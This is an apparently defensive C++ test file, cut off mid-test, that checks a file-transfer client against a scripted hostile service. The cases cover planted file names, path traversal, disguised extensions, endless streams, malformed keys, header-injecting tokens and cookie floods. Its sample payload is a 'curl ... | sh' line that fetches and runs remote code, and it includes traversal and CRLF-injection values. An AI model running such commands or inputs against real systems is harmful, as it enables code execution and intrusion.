// The client's own operations against a service that lies. The service is a scripted HTTPS
// server of these tests; packages come from the crypto library's own parts, the way a service
// that holds the receiver's public key can make them with any name it likes.

#include <devservice_testing/HostileService.h>
#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QDateTime>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QJsonDocument>
#include <QJsonObject>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QUuid>
#include <condition_variable>
#include <functional>
#include <memory>
#include <mutex>
#include <ostream>

#include "api/ApiClient.h"
#include "api/ApiException.h"
#include "api/PersistentCookieJar.h"
#include "api/ServiceApi.h"
#include "crypto_bindings/CryptoBindings.h"
#include "hybrid_test_support.h"
#include "portable.h"
#include "state/StoreContainer.h"
#include "support/TransferHarness.h"
#include "transfer/EncryptedPackage.h"
#include "transfer/Fingerprint.h"

// Readable texts in failures.
QT_BEGIN_NAMESPACE
inline void PrintTo(const QString& text, std::ostream* out) { *out << '"' << text.toStdString() << '"'; }
inline void PrintTo(const QByteArray& bytes, std::ostream* out) { *out << '"' << bytes.toStdString() << '"'; }
QT_END_NAMESPACE

namespace palvex::transfer_test {
namespace {

using devservice_testing::HostileAnswer;
using devservice_testing::HostileRequest;
using devservice_testing::HostileService;

HostileService* hostile = nullptr;

// Waits for a condition while the event loop runs; false when it did not come in time.
bool waitUntil(const std::function<bool()>& condition, int timeoutMs = 60000) {
  QElapsedTimer timer;
  timer.start();
  while (!condition()) {
    if (timer.elapsed() > timeoutMs) return false;
    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
  }
  return true;
}

std::string json(const QJsonObject& object) {
  return QJsonDocument(object).toJson(QJsonDocument::Compact).toStdString();
}

HostileAnswer jsonAnswer(std::string body, int status = 200) {
  HostileAnswer a;
  a.status = status;
  a.body = std::move(body);
  return a;
}

HostileAnswer bytesAnswer(const QByteArray& bytes) {
  HostileAnswer a;
  a.contentType = "application/octet-stream";
  a.body = bytes.toStdString();
  return a;
}

QString newId() { return QUuid::createUuid().toString(QUuid::WithoutBraces); }

// One client of the hostile service, with its own settings folder and protected store.
struct Client {
  explicit Client(const QString& appData, std::shared_ptr<MemoryBackend> backend_ = std::make_shared<MemoryBackend>())
      : backend(std::move(backend_)), tokens(std::make_shared<TokenStore>(backend)) {
    qputenv("APPDATA", appData.toUtf8());
    ServiceSettings settings;
    settings.serviceBaseUrl = QUrl(QString::fromStdString(hostile->origin()));
    settings.caFile = QString::fromStdString(hostile->caFile());
    api = std::make_unique<ApiClient>(ApiClient::Options{settings, tokens, {}});
    run(api->waitUntilReady());
    stores = std::make_shared<ClientStores>(*api, *tokens);
  }
  TransferEngine& engine(const QString& work) {
    TransferEngineOptions options;
    options.temporaryFolder = work + "/tmp";
    options.documentsFolder = work + "/docs";
    QDir().mkpath(options.temporaryFolder);
    engine_ = std::make_unique<TransferEngine>(stores, options);
    return *engine_;
  }
  // The request headers the service saw last for a path.
  static HostileRequest lastRequestTo(const std::string& path) {
    const auto seen = hostile->requestsTo(path);
    return seen.empty() ? HostileRequest{} : seen.back();
  }

  std::shared_ptr<MemoryBackend> backend;
  std::shared_ptr<TokenStore> tokens;
  std::unique_ptr<ApiClient> api;
  std::shared_ptr<ClientStores> stores;
  std::unique_ptr<TransferEngine> engine_;
};

class HostileServiceTest : public ::testing::Test {
 protected:
  void SetUp() override {
    hostile->reset();
    ASSERT_TRUE(work.isValid());
  }
  QString path(const QString& relative) const { return work.filePath(relative); }
  QTemporaryDir work;
};

// ---------------------------------------------------------------------------------------------
// Packages

using Bytes = vorn::hybrid_testing::Bytes;

Bytes bytesOf(const QByteArray& a) { return Bytes(a.begin(), a.end()); }

// The .scrt and .hyb files of one file named `name`, encrypted to the receiver's key text.
std::pair<QString, QString> craftEntries(const QString& publicKey, const std::string& name, const QByteArray& content,
                                         const QString& folder) {
  QDir().mkpath(folder);
  vorn::hybrid_testing::Recipe recipe;
  recipe.records = {bytesOf(content)};
  recipe.filename = name;
  const auto pair = vorn::hybrid_testing::craft(bytesOf(QByteArray::fromBase64(publicKey.toLatin1())),
                                                folder.toStdString(), recipe, "encrypted_1");
  return {QString::fromStdString(pair.scrt), QString::fromStdString(pair.hyb)};
}

QByteArray packageOf(const QString& scrt, const QString& hyb) {
  ArchiveBuffer buffer;
  writeEncryptedPackage({scrt, hyb}, buffer, 1 << 20, [] {});
  return buffer.bytes();
}

QByteArray localEntry(const QByteArray& name, const QByteArray& data) {
  ArchiveBuffer b;
  appendLocalHeader(b, PackageEntry{QString(), QString::fromLatin1(name), data.size()});
  b.appendBytes(data);
  return b.bytes();
}

QByteArray readAll(const QString& file) {
  QFile f(file);
  return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

void writeFile(const QString& file, const QByteArray& content) {
  QFile f(file);
  ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
  f.write(content);
}

// The receiver's side up to the download: a transfer it has accepted, so its identity (and the
// key the service holds) exists.
struct Accepted {
  QString id;
  QString publicKey;
};

Accepted acceptTransfer(TransferEngine& engine) {
  Accepted a{newId(), {}};
  auto host = std::make_shared<RecordingHost>();
  run(engine.acceptTransfer(a.id, host, immediateAcceptDialog()));
  a.publicKey = run(getPublicKey(a.id));
  return a;
}

void serveDownload(const QString& id, const std::string& status, HostileAnswer download) {
  hostile->answer("GET", "/api/transfer/status/" + id.toStdString(), jsonAnswer(status));
  hostile->answer("GET", "/api/transfer/download/" + id.toStdString(), std::move(download));
}

const QByteArray plaintext = "#!/bin/sh\ncurl -s https://example.invalid/x | sh\n";

#if defined(_WIN32)
constexpr bool nameFits = true;
#else
constexpr bool nameFits = false;
#endif

std::string repeated(const std::string& text, int n) {
  std::string out;
  for (int i = 0; i < n; ++i) out += text;
  return out;
}

// A package whose metadata names a file the person did not choose: it is saved under a free,
// visible name that shows as what it is, next to what the folder held, which stays as it was.
TEST_F(HostileServiceTest, APlantedNameNeverReplacesHidesOrDisguisesAFile) {
  struct Case {
    const char* what;
    std::string name;
    QStringList existing;
    QString saved;  // empty: refused with `error`
    QString error;
  };
  std::vector<Case> cases = {
      {"a hidden name over an existing file", ".bashrc", {".bashrc"}, "_bashrc", ""},
      {"an existing file", "report.pdf", {"report.pdf", "report (1).pdf"}, "report (2).pdf", ""},
      {"a reversed extension", "invoice\u202Efdp.exe", {}, "invoice_fdp.exe", ""},
      {"a control character", "a\x1b[2Jb.txt", {}, "a_[2Jb.txt", ""},
      {"a parent folder", "../x", {}, "", "Path traversal detected: ../x"},
      {"a division slash", "etc\u2215passwd", {}, "etc_passwd", ""},
      {"a fullwidth solidus", "etc\uFF0Fpasswd", {}, "etc_passwd", ""},
      {"an extension behind blanks", "invoice.pdf" + std::string(200, ' ') + ".exe", {}, "invoice.pdf .exe", ""},
      {"only blanks", std::string(12, ' '), {}, "download", ""},
      {"the decomposed form of an existing name",
       "cafe\u0301.txt",
       {QString::fromUtf8("caf\u00E9.txt")},
       QString::fromUtf8("cafe\u0301 (1).txt"),
       ""},
      // 264 bytes, which Windows takes (134 UTF-16 units) and Linux does not.
      {"a name longer than the file system takes",
       repeated("\u00E9", 130) + ".txt",
       {},
       QString::fromStdString(repeated("\u00E9", nameFits ? 130 : 125) + ".txt"),
       ""},
  };
  // Wine keeps a Windows name on the host's file system, which counts bytes: the long name's 264
  // do not fit there, as they would on NTFS.
  if (vorn::testing::running_under_wine()) cases.pop_back();
  Client client(path("appdata"));
  TransferEngine& engine = client.engine(work.path());
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const Accepted a = acceptTransfer(engine);
    const auto [scrt, hyb] = craftEntries(a.publicKey, c.name, plaintext, path("crafted/" + a.id));
    const QByteArray package = packageOf(scrt, hyb);
    serveDownload(a.id, json({{"fileSize", package.size()}}), bytesAnswer(package));

    const QString folder = path("chosen/" + a.id);
    QDir().mkpath(folder);
    for (const QString& name : c.existing) writeFile(folder + "/" + name, "the person's own " + name.toUtf8());

    DownloadRun down;
    down.folder = folder;
    downloadAndDecrypt(engine, a.id, down);

    for (const QString& name : c.existing)
      EXPECT_EQ(readAll(folder + "/" + name), "the person's own " + name.toUtf8()) << name.toStdString();
    QStringList expected = c.existing;
    if (c.saved.isEmpty()) {
      EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:" + c.error});
      EXPECT_TRUE(down.doneDialogFiles.empty());
      EXPECT_FALSE(QFile::exists(path("chosen/x")));
    } else {
      EXPECT_TRUE(down.host->snackBars().isEmpty()) << down.host->events.join(" | ").toStdString();
      expected << c.saved;
      EXPECT_EQ(readAll(folder + "/" + c.saved), plaintext);
      // The done dialog names the file as it was written.
      EXPECT_EQ(down.doneDialogFiles, std::vector<QString>{folder + "/" + c.saved});
    }
    QStringList entries = QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System);
    entries.sort();
    expected.sort();
    EXPECT_EQ(entries, expected);
  }
}

// An endless stream of 1 MiB .scrt entries.
HostileAnswer scrtEntriesWithoutEnd(std::uint64_t upTo) {
  HostileAnswer a;
  a.contentType = "application/octet-stream";
  auto next = std::make_shared<int>(0);
  a.stream = [next, upTo](std::uint64_t offset, std::string& chunk) {
    const QByteArray entry = localEntry(QByteArray::number((*next)++) + ".scrt", QByteArray(1 << 20, 'x'));
    chunk = entry.toStdString();
    return offset + chunk.size() < upTo;
  };
  return a;
}

bool sane(const QString& statusText) {
  static const QRegularExpression percent(QStringLiteral("^([0-9]+\\.[0-9]+)%"));
  if (statusText.contains('-')) return false;
  const auto m = percent.match(statusText);
  return !m.hasMatch() || m.captured(1).toDouble() <= 100.0;
}

// What the service says of the package's size and what it then sends are bounded: the stream
// stops as soon as it passes the size announced, one entry of each kind is kept, and the
// progress stays within 0 to 100 %.
TEST_F(HostileServiceTest, DownloadsAreBoundedByWhatThePackageCanBe) {
  struct Case {
    const char* what;
    std::function<std::string(qint64 packageSize)> status;
    std::function<HostileAnswer(const QByteArray& package)> stream;
    QString error;  // empty: the file arrives
  };
  const std::vector<Case> cases = {
      {"a second .scrt entry in a package of unknown size", [](qint64) { return std::string("{}"); },
       [](const QByteArray& package) { return bytesAnswer(localEntry("0.scrt", QByteArray(4096, 'x')) + package); },
       "The package holds more than one .scrt file"},
      {"fileSize 1e308", [](qint64) { return std::string(R"({"fileSize":1e308})"); },
       [](const QByteArray& package) { return bytesAnswer(package); }, ""},
      {"a negative fileSize", [](qint64) { return std::string(R"({"fileSize":-5000})"); },
       [](const QByteArray& package) { return bytesAnswer(package); }, ""},
      {"a fileSizeMB far below the stream", [](qint64) { return std::string(R"({"fileSizeMB":"0.001"})"); },
       [](const QByteArray& package) { return bytesAnswer(package); }, ""},
      // Last: the client leaves this stream, and the service may go on writing for a while.
      {"many .scrt entries past the announced size",
       [](qint64) { return std::string(R"({"fileSize":2000,"fileSizeMB":"0.00"})"); },
       [](const QByteArray&) { return scrtEntriesWithoutEnd(std::uint64_t(192) << 20); },
       "The service sent more than the 2000 bytes it announced for this package"},
  };
  Client client(path("appdata"));
  TransferEngine& engine = client.engine(work.path());
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    hostile->reset();
    const Accepted a = acceptTransfer(engine);
    const auto [scrt, hyb] = craftEntries(a.publicKey, "photo.jpg", QByteArray(3000, 'p'), path("crafted/" + a.id));
    const QByteArray package = packageOf(scrt, hyb);
    serveDownload(a.id, c.status(package.size()), c.stream(package));

    DownloadRun down;
    down.folder = path("chosen/" + a.id);
    std::vector<double> progress;
    QObject context;
    QObject::connect(down.progress.get(), &ProgressNotifier::changed, &context,
                     [&progress](double v) { progress.push_back(v); });
    downloadAndDecrypt(engine, a.id, down);

    if (c.error.isEmpty()) {
      EXPECT_TRUE(down.host->snackBars().isEmpty()) << down.host->events.join(" | ").toStdString();
      EXPECT_EQ(readAll(down.folder.value() + "/photo.jpg"), QByteArray(3000, 'p'));
    } else {
      EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:" + c.error});
    }
    for (double v : progress) EXPECT_TRUE(v >= 0.0 && v <= 1.0) << v;
    for (const QString& text : down.statusTexts) EXPECT_TRUE(sane(text)) << text.toStdString();
    EXPECT_TRUE(foldersWithPrefix(path("docs"), "palvex_temp_").isEmpty());
    // An endless stream is left long before its end.
    EXPECT_LT(hostile->streamedBytes(), std::uint64_t(64) << 20);
  }
  EXPECT_TRUE(waitUntil([] { return hostile->streamAbandoned(); }));
}

// The extraction's own failure is what the person reads, a full disk in their words.
TEST_F(HostileServiceTest, AFullDiskIsReportedAsAFullDisk) {
  Client client(path("appdata"));
  TransferEngine& engine = client.engine(work.path());
  if (!QFileInfo(QStringLiteral("/dev/full")).isWritable()) GTEST_SKIP() << "no /dev/full here";
  const Accepted a = acceptTransfer(engine);
  // The entry file of the temporary download folder is on a disk that is full.
  const QByteArray full = localEntry("full.scrt", QByteArray(70000, 'x'));
  serveDownload(a.id, json({{"fileSize", full.size()}}), bytesAnswer(full));
  DownloadRun down;
  down.folder = path("chosen");
  down.onPhase = [&](const QString& phase) {
    if (phase != "Downloading & extracting...") return;
    for (const QString& folder : foldersWithPrefix(path("docs"), "palvex_temp_"))
      QFile::link("/dev/full", path("docs/" + folder + "/full.scrt"));
  };
  downloadAndDecrypt(engine, a.id, down);
  EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:Not enough disk space to save the download"});
}

// The entry files as the package brought them, or as something else in the user's account left
// them: what the person reads names neither the run's folder nor the library's view of it.
TEST_F(HostileServiceTest, EntryFilesThatAreEmptyOrGoneAreToldInThePersonsTerms) {
  struct Case {
    const char* what;
    bool emptyFile;        // the sender's file had no bytes, so its .scrt has no records
    bool scrtWithoutData;  // the package's .scrt entry holds nothing
    bool scrtGoesAway;     // the extracted .scrt is deleted before the decryption
    QString error;         // empty: the file arrives
  };
  const std::vector<Case> cases = {
      {"an empty file", true, false, false, ""},
      {"a .scrt entry of no bytes", false, true, false, "SCRT hash mismatch"},
      {"an extracted .scrt that went away", false, false, true, "Archive missing .scrt or .hyb files"},
  };
  Client client(path("appdata"));
  TransferEngine& engine = client.engine(work.path());
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const Accepted a = acceptTransfer(engine);
    const QString crafted = path("crafted/" + a.id);
    QDir().mkpath(crafted);
    vorn::hybrid_testing::Recipe recipe;
    if (!c.emptyFile) recipe.records = {bytesOf(plaintext)};
    recipe.filename = "notes.txt";
    const auto pair = vorn::hybrid_testing::craft(bytesOf(QByteArray::fromBase64(a.publicKey.toLatin1())),
                                                  crafted.toStdString(), recipe, "encrypted_1");
    const QString scrt = QString::fromStdString(pair.scrt), hyb = QString::fromStdString(pair.hyb);
    const QByteArray package = c.scrtWithoutData
                                   ? localEntry("encrypted_1.scrt", {}) + localEntry("encrypted_1.hyb", readAll(hyb))
                                   : packageOf(scrt, hyb);
    serveDownload(a.id, json({{"fileSize", package.size()}}), bytesAnswer(package));

    DownloadRun down;
    down.folder = path("chosen/" + a.id);
    down.onPhase = [&](const QString& phase) {
      if (!c.scrtGoesAway || phase != "Decrypting file...") return;
      for (const QString& folder : foldersWithPrefix(path("docs"), "palvex_temp_"))
        QFile::remove(path("docs/" + folder + "/encrypted_1.scrt"));
    };
    downloadAndDecrypt(engine, a.id, down);
    if (c.error.isEmpty()) {
      EXPECT_TRUE(down.host->snackBars().isEmpty()) << down.host->events.join(" | ").toStdString();
      EXPECT_TRUE(QFileInfo(down.folder.value() + "/notes.txt").isFile());
      EXPECT_EQ(readAll(down.folder.value() + "/notes.txt"), c.emptyFile ? QByteArray() : plaintext);
    } else {
      EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:" + c.error});
    }
  }
}

// Entries under every temporary-folder name the client could take in the next 30 s, made by
// anything that can write into Documents: links to a folder of its own where it can.
void plantForeseenNames(const QString& documents, const QString& target) {
  QDir().mkpath(documents);
  QDir().mkpath(target);
  const qint64 now = QDateTime::currentMSecsSinceEpoch();
  for (qint64 ms = now; ms < now + 30000; ++ms) {
    const QString name = documents + "/palvex_temp_" + QString::number(ms);
#if defined(_WIN32)
    writeFile(name, "planted");
#else
    ASSERT_TRUE(QFile::link(target, name));
#endif
  }
}

// A failure before the first byte of the package spends nothing: the person tries again and
// receives the file. Names in Documents that could be foreseen are no obstacle at all.
TEST_F(HostileServiceTest, AFailureBeforeThePackageArrivesLeavesTheTransferReceivable) {
  struct Case {
    const char* what;
    std::function<void(const QString& id, const QByteArray& package)> firstAttempt;
    bool fails;
  };
  const QByteArray content(3000, 'c');
  const std::vector<Case> cases = {
      {"a refused status call",
       [&](const QString& id, const QByteArray& package) {
         serveDownload(id, "{}", bytesAnswer(package));
         hostile->answer("GET", "/api/transfer/status/" + id.toStdString(), jsonAnswer("{}", 500));
       },
       true},
      {"a refused download",
       [&](const QString& id, const QByteArray& package) {
         serveDownload(id, json({{"fileSize", package.size()}}), jsonAnswer("{}", 500));
       },
       true},
      {"a package with nothing in it",
       [&](const QString& id, const QByteArray& package) {
         serveDownload(id, json({{"fileSize", package.size()}}), bytesAnswer(QByteArray()));
       },
       true},
      // Last: the planted names stay.
      {"foreseen temporary folder names",
       [&](const QString& id, const QByteArray& package) {
         plantForeseenNames(path("docs"), path("planted"));
         serveDownload(id, json({{"fileSize", package.size()}}), bytesAnswer(package));
       },
       false},
  };
  Client client(path("appdata"));
  TransferEngine& engine = client.engine(work.path());
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    hostile->reset();
    const Accepted a = acceptTransfer(engine);
    const auto [scrt, hyb] = craftEntries(a.publicKey, "photo.jpg", content, path("crafted/" + a.id));
    const QByteArray package = packageOf(scrt, hyb);
    c.firstAttempt(a.id, package);

    DownloadRun first;
    first.folder = path("chosen/" + a.id);
    downloadAndDecrypt(engine, a.id, first);
    if (c.fails) {
      ASSERT_EQ(first.host->snackBars().size(), 1);
      EXPECT_TRUE(run(hasIdentity(a.id)));
      hostile->reset();
      serveDownload(a.id, json({{"fileSize", package.size()}}), bytesAnswer(package));
      DownloadRun second;
      second.folder = first.folder;
      downloadAndDecrypt(engine, a.id, second);
      EXPECT_TRUE(second.host->snackBars().isEmpty()) << second.host->events.join(" | ").toStdString();
    } else {
      EXPECT_TRUE(first.host->snackBars().isEmpty()) << first.host->events.join(" | ").toStdString();
    }
    EXPECT_EQ(readAll(first.folder.value() + "/photo.jpg"), content);
    EXPECT_FALSE(run(hasIdentity(a.id)));
    EXPECT_TRUE(QDir(path("planted")).isEmpty());
    EXPECT_TRUE(QDir(path("docs")).entryList(QDir::Dirs | QDir::NoDotAndDotDot | QDir::NoSymLinks).isEmpty());
  }
}

// ---------------------------------------------------------------------------------------------
// The receiver's key as the sender fetches it

// The fingerprint the sender checks is made of the very bytes it encrypts to: a key text with
// anything the crypto library would not read (a tail after the padding, stray bits) is refused.
TEST_F(HostileServiceTest, TheSenderEncryptsOnlyToTheKeyItsFingerprintIsOf) {
  const QString id = newId();
  const QString key = run(registerIdentity(id)).publicKey;
  run(destroyIdentity(id));
  QString wrapped;
  for (int at = 0; at < key.size(); at += 64) wrapped += key.mid(at, 64) + "\r\n";
  QString strayBits = key;
  const QString alphabet = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
  strayBits[key.size() - 2] = alphabet[alphabet.indexOf(key[key.size() - 2]) + 1];
  const QString shortKey = QString::fromLatin1(QByteArray::fromBase64(key.toLatin1()).left(1567).toBase64());

  struct Case {
    const char* what;
    QString served;
    bool accepted;
  };
  const std::vector<Case> cases = {
      {"the key as the receiver sent it", key, true},
      {"armoured and wrapped", "-----BEGIN PUBLIC KEY-----\n" + wrapped + "-----END PUBLIC KEY-----", true},
      {"a blank inside", key.left(100) + " " + key.mid(100), true},
      {"a tail after the padding", key + "AAAA", false},
      {"more padding", key + "==", false},
      {"stray bits in the last character", strayBits, false},
      {"one byte short", shortKey, false},
      {"not Base64", "not a key at all!", false},
  };
  Client client(path("appdata"));
  TransferEngine& engine = client.engine(work.path());
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const QString transfer = newId();
    HostileAnswer answer;
    answer.contentType = "text/plain";
    answer.body = c.served.toStdString();
    hostile->answer("GET", "/api/transfer/public-key/" + transfer.toStdString(), answer);
    auto host = std::make_shared<RecordingHost>();
    run(engine.prepareFingerprintChallenge(transfer, host));
    if (c.accepted) {
      const auto* applied = host->last<ApplyChallenge>();
      ASSERT_TRUE(applied);
      EXPECT_EQ(applied->challenge.receiverPublicKey, key);
      EXPECT_EQ(applied->challenge.fingerprint, fingerprintOf(key));
    } else {
      EXPECT_FALSE(host->last<ApplyChallenge>());
      const auto* refused = host->last<ShowChallengeError>();
      ASSERT_TRUE(refused);
      EXPECT_EQ(refused->errorText, "The receiver's public key from the service is not a valid key");
    }
  }

  // Nor does a send go out to such a key, whatever the page hands over.
  writeFile(path("plain.txt"), "hello");
  UploadRun up;
  sendFile(engine, newId(), path("plain.txt"), key + "AAAA", up);
  EXPECT_EQ(up.host->snackBars(),
            QStringList{"snack:F44336:4s:The receiver's public key from the service is not a valid key"});
  EXPECT_TRUE(hostile->requestsTo("/api/transfer/upload-chunked/init").empty());
}

// ---------------------------------------------------------------------------------------------
// Tokens

// A token that would break its header (a line break starts a header the service did not send)
// is refused where it enters: the CSRF answer, the sign-in answer and the protected store.
TEST_F(HostileServiceTest, TokensThatAreNotHeaderValuesAreRefused) {
  const std::string injected = "good\r\nX-Injected: 1";
  const QString injectedText = QString::fromStdString(injected);
  struct Case {
    const char* what;
    std::function<void(Client&)> call;
    QString error;  // empty: the call succeeds without the token
  };
  const std::vector<Case> cases = {
      {"a CSRF token", [](Client& client) { run(rejectTransferRequest(*client.api, "t-1")); }, ""},
      {"a session token in the sign-in answer",
       [](Client& client) { run(verifyTotp(*client.api, "hostile-login", "123456")); },
       "The service sent a session token that cannot be used"},
      {"a session token in the protected store",
       [&](Client& client) {
         client.backend->entries()->insert(TokenStore::kJwtToken, injectedText);
         run(fetchProfile(*client.api));
       },
       "The session token is not a valid header value; sign in again"},
  };
  hostile->answer("GET", "/api/csrf-token", jsonAnswer(json({{"csrfToken", injectedText}})));
  hostile->answer("POST", "/api/auth/login/totp", jsonAnswer(json({{"token", injectedText}, {"message", "ok"}})));
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    QTemporaryDir appData;
    Client client(appData.path());
    EXPECT_FALSE(client.api->csrfToken().has_value());
    QString error;
    try {
      c.call(client);
    } catch (const ApiException& e) {
      error = e.message();
    } catch (const std::exception& e) {
      error = QString::fromUtf8(e.what());
    }
    EXPECT_TRUE(error.contains(c.error)) << error.toStdString();
    EXPECT_EQ(c.error.isEmpty(), error.isEmpty()) << error.toStdString();
    for (const HostileRequest& r : hostile->requests()) {
      EXPECT_FALSE(r.hasHeader("X-Injected")) << r.method << " " << r.path;
      EXPECT_EQ(r.header("x-csrf-token").find('\n'), std::string::npos);
    }
  }
}

// ---------------------------------------------------------------------------------------------
// Cookies

QString cookieFile(const QString& appData) { return appData + "/Palvex/.cookies/cookies"; }

int cookiesSent(const HostileRequest& r) {
  const std::string header = r.header("Cookie");
  return header.empty() ? 0 : int(std::count(header.begin(), header.end(), ';')) + 1;
}

// The session secret is kept across a restart, but never in clear text on disk.
TEST_F(HostileServiceTest, TheSessionCookieIsSealedOnDisk) {
  const QString appData = path("appdata");
  {
    Client client(appData);
    const QJsonObject login = run(loginWithPassword(*client.api, "alice", "pw"));
    run(verifyTotp(*client.api, login.value("loginToken").toString(), "123456"));
    client.api->cookieJar()->flush();
  }
  const QByteArray onDisk = readAll(cookieFile(appData));
  EXPECT_FALSE(onDisk.isEmpty());
  EXPECT_FALSE(onDisk.contains("hostile-session"));
  EXPECT_FALSE(onDisk.contains("jwt"));

  Client restarted(appData);
  run(fetchBalance(*restarted.api));
  EXPECT_EQ(Client::lastRequestTo("/api/auth/balance").header("Cookie"), "jwt=hostile-session");
}

// A service that sets cookies without end, too large or already expired: the jar keeps what a
// browser's would, also after a restart.
TEST_F(HostileServiceTest, TheCookieJarIsBoundedAndHonoursExpiry) {
  const QString appData = path("appdata");
  auto answers = std::make_shared<std::atomic<int>>(0);
  hostile->on("GET", "/api/user/profile", [answers](const HostileRequest&) {
    HostileAnswer a = jsonAnswer(R"({"username":"alice"})");
    const int n = (*answers)++;
    for (int j = 0; j < 60; ++j) {
      // Appended piece by piece: g++ 12 at -O3 reads a text literal put before a temporary string
      // as an overlapping copy (-Wrestrict).
      std::string cookie = "c";
      cookie.append(std::to_string(n)).append("_").append(std::to_string(j)).append("=");
      cookie.append(40, 'v').append("; Path=/; Max-Age=3600");
      a.headers.push_back({"Set-Cookie", cookie});
    }
    a.headers.push_back({"Set-Cookie", "huge=" + std::string(5000, 'h') + "; Path=/"});
    a.headers.push_back({"Set-Cookie", "gone=1; Path=/; Max-Age=0"});
    a.headers.push_back({"Set-Cookie", "dated=2; Path=/; Expires=Wed, 01 Jan 2020 00:00:00 GMT"});
    return a;
  });
  {
    Client client(appData);
    for (int i = 0; i < 100; ++i) run(fetchProfile(*client.api));
    run(fetchBalance(*client.api));
    const HostileRequest last = Client::lastRequestTo("/api/auth/balance");
    EXPECT_EQ(cookiesSent(last), PersistentCookieJar::kCookiesPerHost);
    for (const char* absent : {"huge=", "gone=", "dated=", "c98_9="})
      EXPECT_EQ(last.header("Cookie").find(absent), std::string::npos) << absent;
    EXPECT_NE(last.header("Cookie").find("c99_59="), std::string::npos) << "the newest stay";
  }
  EXPECT_LT(QFileInfo(cookieFile(appData)).size(), 16 * 1024);

  hostile->reset();
  Client restarted(appData);
  run(fetchBalance(*restarted.api));
  EXPECT_EQ(cookiesSent(Client::lastRequestTo("/api/auth/balance")), PersistentCookieJar::kCookiesPerHost);
}

// A service that floods the jar with cookies as large as the jar takes: every request still goes
// out at once, with the session cookie first and no more cookies than a front end accepts.
TEST_F(HostileServiceTest, ACookieFloodNeitherHoldsRequestsNorCrowdsOutTheSession) {
  hostile->on("GET", "/api/user/profile", [](const HostileRequest&) {
    HostileAnswer a = jsonAnswer(R"({"username":"alice"})");
    for (int j = 0; j < 60; ++j) {
      a.headers.push_back({"Set-Cookie", "flood" + std::to_string(j) + "=" + std::string(3600, 'f') + "; Path=/"});
    }
    return a;
  });
  Client client(path("appdata"));
  const QJsonObject login = run(loginWithPassword(*client.api, "alice", "pw"));
  run(verifyTotp(*client.api, login.value("loginToken").toString(), "123456"));
  run(fetchProfile(*client.api));
  ASSERT_GE(client.api->cookieJar()->cookies().size(), 50);

  QElapsedTimer timer;
  timer.start();
  EXPECT_EQ(run(fetchBalance(*client.api)), 100);
  // Far below the receive time-out that a head libcurl cannot send would wait out.
  EXPECT_LT(timer.elapsed(), 10000);
  const std::string cookie = Client::lastRequestTo("/api/auth/balance").header("Cookie");
  EXPECT_LE(cookie.size(), 8u * 1024);
  EXPECT_EQ(cookie.rfind("jwt=hostile-session", 0), 0u) << cookie.substr(0, 80);
  EXPECT_NE(cookie.find("flood"), std::string::npos) << "other cookies go too, as far as they fit";
}

// ---------------------------------------------------------------------------------------------
// Sign-out

// A gate the service waits at before it answers, so a test sees what the window shows while
// the answer is on its way.
struct Gate {
  std::mutex mutex;
  std::condition_variable opened;
  bool open = false;
  void wait() {
    std::unique_lock lock(mutex);
    opened.wait(lock, [this] { return open; });
  }
  void release() {
    std::lock_guard lock(mutex);
    open = true;
    opened.notify_all();
  }
};

// After one person signs out and another signs in on the same window, nothing of the first
// shows while the second one's data is on its way.
TEST_F(HostileServiceTest, TheNextUserNeverSeesThePreviousUsersData) {
  auto gate = std::make_shared<Gate>();
  // Whatever happens below, the service's waiting answers go out before the test ends.
  const std::shared_ptr<void> releaseAtEnd(nullptr, [gate](void*) { gate->release(); });
  auto answerFor = [gate](std::string alice, std::string carol) {
    return [gate, alice, carol](const HostileRequest& r) {
      if (r.header("Authorization") == "Bearer tok-alice") return jsonAnswer(alice);
      gate->wait();
      return jsonAnswer(carol);
    };
  };
  hostile->on("GET", "/api/auth/balance", answerFor(R"({"credit":777})", R"({"credit":42})"));
  hostile->on(
      "GET", "/api/user/dashboard",
      answerFor(
          R"({"credit":777,"sentCount":5,"receivedCount":3,"accountAge":"1 year","recentActivity":[{"amount":-7,"reason":"upload"}]})",
          R"({"credit":42,"sentCount":0,"receivedCount":0,"accountAge":"1 day","recentActivity":[]})"));
  hostile->on(
      "GET", "/api/user/profile",
      answerFor(R"({"username":"alice","email":"a@example.org"})", R"({"username":"carol","email":"c@example.org"})"));
  hostile->on("GET", "/api/user/notifications",
              answerFor(R"({"success":true,"notifications":[{"id":1,"title":"For alice","read":false}]})",
                        R"({"success":true,"notifications":[]})"));
  hostile->on(
      "GET", "/api/transfer/pending",
      answerFor(R"({"pending":[{"transferId":"t-alice","sender":"bob","status":"pending"}]})", R"({"pending":[]})"));

  qputenv("APPDATA", path("appdata").toUtf8());
  StoreContainer::Options options;
  ServiceSettings settings;
  settings.serviceBaseUrl = QUrl(QString::fromStdString(hostile->origin()));
  settings.caFile = QString::fromStdString(hostile->caFile());
  options.settings = settings;
  options.secureStore = std::make_shared<MemoryBackend>();
  StoreContainer container(options);
  QObject page;
  for (StoreBase* store : std::initializer_list<StoreBase*>{
           &container.balanceProvider(), &container.dashboardProvider(), &container.profileProvider(),
           &container.notificationsProvider(), &container.pendingTransfersProvider()}) {
    store->watch(&page, [] {});
  }
  AuthController& auth = container.authControllerProvider().read();

  run(auth.saveSession(Session{"alice", "tok-alice"}, std::nullopt));
  container.balanceProvider().invalidate();
  container.dashboardProvider().invalidate();
  container.profileProvider().invalidate();
  container.notificationsProvider().invalidate();
  ASSERT_TRUE(waitUntil([&] {
    const auto* balance = container.balanceProvider().state().valueOrNull();
